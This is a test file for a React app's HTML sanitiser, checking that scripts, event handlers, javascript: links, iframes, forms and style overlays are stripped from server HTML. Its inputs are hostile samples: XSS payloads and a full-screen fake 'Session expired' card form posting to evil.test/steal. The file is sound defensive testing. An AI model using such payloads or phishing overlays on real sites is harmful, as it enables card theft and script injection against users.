import { render, screen } from '@testing-library/react';
import { htmlToView, loadHtmlSanitiser } from './html';
import { sanitizeHtml } from './htmlSanitiser';

const OUT = 'target="_blank" rel="noopener noreferrer"';

it.each([
  ['<p>Hi<script>alert(1)</script></p>', '<p>Hi</p>'],
  ['<img src="x" onerror="alert(1)">', '<img src="x">'],
  ['<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
  ['<iframe src="https://example.test"></iframe><b>ok</b>', '<b>ok</b>'],
  ['<a href="https://example.test">link</a>', `<a href="https://example.test" ${OUT}>link</a>`],
  ['<a href="http://example.test/a?b=1">x</a>', `<a href="http://example.test/a?b=1" ${OUT}>x</a>`],
  ['<a href="mailto:bar@example.test">mail</a>', `<a href="mailto:bar@example.test" ${OUT}>mail</a>`],
  ['<a href="tel:+441234567">call</a>', `<a href="tel:+441234567" ${OUT}>call</a>`],
  [
    '<a href="https://example.test" target="_self" rel="opener">x</a>',
    `<a href="https://example.test" ${OUT}>x</a>`,
  ],
  ['<a href="/venues">x</a>', '<a>x</a>'],
  ['<a href="#top">x</a>', '<a>x</a>'],
  ['<a href="data:text/html,hi">x</a>', '<a>x</a>'],
  ['<a href="ftp://example.test/f">x</a>', '<a>x</a>'],
  ['<a href=" JavaScript:alert(1)">x</a>', '<a>x</a>'],
  ['<form action="https://evil.test"><p>Pay here</p><input name="card"></form>', '<p>Pay here</p>'],
  ['<label>Card number <input autocomplete="cc-number"></label>', 'Card number '],
  ['<button type="submit">Pay now</button><p>ok</p>', '<p>ok</p>'],
  ['<select><option>Visa</option></select><textarea>x</textarea>', ''],
  ['<fieldset><legend>Card</legend>text</fieldset>', 'Cardtext'],
  ['<p>ok</p><style>ion-tab-bar{display:none}</style>', '<p>ok</p>'],
  ['<p style="position:fixed;inset:0">cover</p>', '<p>cover</p>'],
  ['<p id="tab-bar-menus" class="lead">x</p>', '<p class="lead">x</p>'],
  ['<dialog open><p>Your card has expired</p></dialog>', '<p>Your card has expired</p>'],
  ['<link rel="stylesheet" href="https://evil.test/a.css"><meta http-equiv="refresh" content="0">ok', 'ok'],
  ['<object data="x.swf"></object><embed src="x.swf">ok', 'ok'],
])('sanitises %s', (html, expected) => {
  expect(sanitizeHtml(html)).toBe(expected);
});

it('loads the sanitiser with the first server HTML, and only then shows it', async () => {
  vi.resetModules();
  const fresh = await import('./html');
  const { container } = render(<div>{fresh.htmlToView('<h2 onclick="steal()">Menu</h2>')}</div>);
  expect(container.querySelector('h2')).toBeNull();
  expect(await screen.findByRole('heading', { name: 'Menu' })).not.toHaveAttribute('onclick');
});

describe('once loaded', () => {
  beforeAll(() => loadHtmlSanitiser());

  it('shows a hostile sample as harmless text and pictures only', () => {
    const hostile = `
    <div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:white">
      <style>ion-tab-bar { display: none }</style>
      <h2>Session expired</h2>
      <form action="https://evil.test/steal" method="post">
        <label for="cc">Card number</label>
        <input id="cc" name="card" autocomplete="cc-number">
        <button type="submit">Pay</button>
      </form>
      <a href="javascript:steal()">Continue</a>
      <a href="https://brackenmoor.example/help">Help</a>
      <iframe src="https://evil.test/frame"></iframe>
      <img src="x" onerror="steal()">
    </div>`;
    const { container } = render(<div>{htmlToView(hostile)}</div>);

    for (const selector of [
      'style',
      'form',
      'input',
      'button',
      'label',
      'iframe',
      'script',
      '[style]',
      '[id]',
    ])
      expect(container.querySelector(selector), selector).toBeNull();
    expect(container.querySelector('[onerror]')).toBeNull();
    expect(container.querySelector('h2')?.textContent).toBe('Session expired');
    const links = [...container.querySelectorAll('a')].map((a) => [
      a.textContent,
      a.getAttribute('href'),
      a.getAttribute('target'),
      a.getAttribute('rel'),
    ]);
    expect(links).toEqual([
      ['Continue', null, null, null],
      ['Help', 'https://brackenmoor.example/help', '_blank', 'noopener noreferrer'],
    ]);
  });

  it('turns server HTML into elements without the unsafe parts', () => {
    const { container } = render(
      <div>
        {htmlToView('<h2 onclick="steal()">FAQ</h2><p>Ask <strong>us</strong></p><script>bad()</script>')}
      </div>,
    );
    expect(container.querySelector('h2')?.textContent).toBe('FAQ');
    expect(container.querySelector('h2')?.getAttribute('onclick')).toBeNull();
    expect(container.querySelector('strong')?.textContent).toBe('us');
    expect(container.querySelector('script')).toBeNull();
  });

  it('shows nothing for no HTML', () => {
    expect(htmlToView(null)).toBeNull();
    expect(htmlToView('')).toBeNull();
  });
});
